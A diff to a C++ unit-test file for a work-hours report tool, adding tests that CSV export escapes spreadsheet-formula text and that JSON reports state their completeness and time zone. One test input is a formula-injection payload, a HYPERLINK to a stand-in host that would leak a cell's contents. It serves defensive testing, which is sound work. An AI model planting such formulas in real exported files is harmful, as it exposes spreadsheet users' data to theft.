@@ -21,6 +21,13 @@ const WorkDays kDays = {
     {"2027-01-04", {7.5, "Desk"}},
 };
 
+// A report where every call delivered.
+const ReportCoverage kWhole{.calls = 2, .failed = {}, .undated = 0};
+
+std::string json_of(const WorkDays& days, Grouping by) {
+  return json_report(days, by, kPeriod, kWhole, "Europe/Berlin");
+}
+
 std::vector<std::string> lines_of(const std::string& text) {
   std::vector<std::string> lines;
   std::istringstream in(text);
@@ -34,6 +41,79 @@ TEST(ReportFormats, CsvFieldsAreQuotedOnlyWhenTheyMustBe) {
   EXPECT_EQ(csv_field("Ops, \"North\""), "\"Ops, \"\"North\"\"\"");
   EXPECT_EQ(csv_field("a\r\nb"), "\"a\r\nb\"");
   EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
+}
+
+TEST(ReportFormats, CsvTextThatASpreadsheetWouldRunIsWrittenAsText) {
+  struct Case {
+    std::string text;
+    std::string field;
+  };
+  const Case cases[] = {
+      {.text = "=HYPERLINK(\"http://x.test/?\"&A1,\"Pay\")",
+       .field = "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Pay\"\")\""},
+      {.text = "=1+2", .field = "'=1+2"},
+      {.text = "+1", .field = "'+1"},
+      {.text = "-1", .field = "'-1"},
+      {.text = "@SUM(A1)", .field = "'@SUM(A1)"},
+      {.text = "\t=1", .field = "'\t=1"},
+      {.text = "\r=1", .field = "\"'\r=1\""},
+      {.text = "=a,b", .field = "\"'=a,b\""},
+      // Only the first character decides.
+      {.text = "Desk =1", .field = "Desk =1"},
+      {.text = " =1", .field = " =1"},
+      {.text = "'=1", .field = "'=1"},
+      {.text = "", .field = ""},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(csv_text_field(c.text), c.field) << c.text;
+  }
+  // The details column takes it; the program's own dates and hours need none.
+  const WorkDays days = {{"2027-01-04", {-1.5, "-Desk"}}, {"2027-01-05", {2, Json(-3)}}};
+  EXPECT_EQ(csv_report(days, Grouping::day, kPeriod),
+            "date,hours,details\n2027-01-05,2.00,'-3\n2027-01-04,-1.50,'-Desk\n");
+  // JSON keeps the exact text.
+  EXPECT_EQ(parse_json(json_of(days, Grouping::day)).value->at("rows")[1]["details"], "-Desk");
+}
+
+TEST(ReportFormats, JsonSaysWhetherTheReportIsWholeAndInWhichZone) {
+  const ReportCoverage gap{
+      .calls = 8,
+      .failed = {{.date = "2026-12-15", .reason = "HTTP 503", .first_day = "2026-10-17"},
+                 {.date = "2026-04-19",
+                  .reason = "answer is not a list",
+                  .first_day = "2026-04-01"}},
+      .undated = 3};
+  struct Case {
+    const char* name;
+    ReportCoverage coverage;
+    const char* zone;
+    const char* members;  // what the object holds between "by" and "rows"
+  };
+  const Case cases[] = {
+      {.name = "whole",
+       .coverage = kWhole,
+       .zone = "UTC",
+       .members = R"({"complete": true, "failed": [], "undated": 0})"},
+      {.name = "with a gap",
+       .coverage = gap,
+       .zone = "CET-1CEST",
+       .members = R"({"complete": false, "failed": [
+          {"date": "2026-12-15", "reason": "HTTP 503", "from": "2026-10-17", "to": "2026-12-15"},
+          {"date": "2026-04-19", "reason": "answer is not a list", "from": "2026-04-01",
+           "to": "2026-04-19"}], "undated": 3})"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    for (const WorkDays& days : {kDays, WorkDays{}}) {
+      const auto json = parse_json(json_report(days, Grouping::week, kPeriod, c.coverage, c.zone));
+      ASSERT_TRUE(json.value.has_value());
+      EXPECT_EQ(json.value->at("period")["zone"], c.zone);
+      const Json expected = *parse_json(c.members).value;
+      for (const auto& [name, value] : expected.items()) {
+        EXPECT_EQ(json.value->at(name), value) << name;
+      }
+    }
+  }
 }
 
 TEST(ReportFormats, CsvByDayIsNewestFirstWithTwoDecimalsAndExactText) {
@@ -58,7 +138,7 @@ TEST(ReportFormats, CsvByWeekAndMonthCountDaysAcrossTheNewYear) {
 }
 
 TEST(ReportFormats, JsonHoldsThePeriodTheRowsAndTheTotals) {
-  const std::string text = json_report(kDays, Grouping::day, kPeriod);
+  const std::string text = json_of(kDays, Grouping::day);
   ASSERT_EQ(text.back(), '\n');
   const auto json = parse_json(text).value;
   ASSERT_TRUE(json.has_value());
@@ -82,7 +162,7 @@ TEST(ReportFormats, JsonHoldsThePeriodTheRowsAndTheTotals) {
 }
 
 TEST(ReportFormats, JsonByWeekCountsDaysPerWeek) {
-  const auto json = parse_json(json_report(kDays, Grouping::week, kPeriod)).value;
+  const auto json = parse_json(json_of(kDays, Grouping::week)).value;
   ASSERT_TRUE(json.has_value());
   EXPECT_EQ((*json)["by"], "week");
   const Json& rows = (*json)["rows"];
@@ -94,7 +174,7 @@ TEST(ReportFormats, JsonByWeekCountsDaysPerWeek) {
   EXPECT_DOUBLE_EQ(rows[1]["hours"].get<double>(), 15.12);
   EXPECT_FALSE(rows[1].contains("details"));
   EXPECT_EQ((*json)["days_worked"], 4);
-  const auto months = parse_json(json_report(kDays, Grouping::month, kPeriod)).value;
+  const auto months = parse_json(json_of(kDays, Grouping::month)).value;
   ASSERT_TRUE(months.has_value());
   EXPECT_EQ((*months)["rows"][1]["from"], "2026-12-20");  // the period's first day
   EXPECT_EQ((*months)["rows"][0]["to"], "2027-01-10");    // and its last
@@ -103,7 +183,7 @@ TEST(ReportFormats, JsonByWeekCountsDaysPerWeek) {
 TEST(ReportFormats, AnEmptyReportIsTheHeaderOrAnObjectWithNoRows) {
   EXPECT_EQ(csv_report({}, Grouping::day, kPeriod), "date,hours,details\n");
   EXPECT_EQ(csv_report({}, Grouping::month, kPeriod), "month,from,to,hours,days\n");
-  const auto json = parse_json(json_report({}, Grouping::day, kPeriod)).value;
+  const auto json = parse_json(json_of({}, Grouping::day)).value;
   ASSERT_TRUE(json.has_value());
   EXPECT_TRUE((*json)["rows"].is_array());
   EXPECT_TRUE((*json)["rows"].empty());
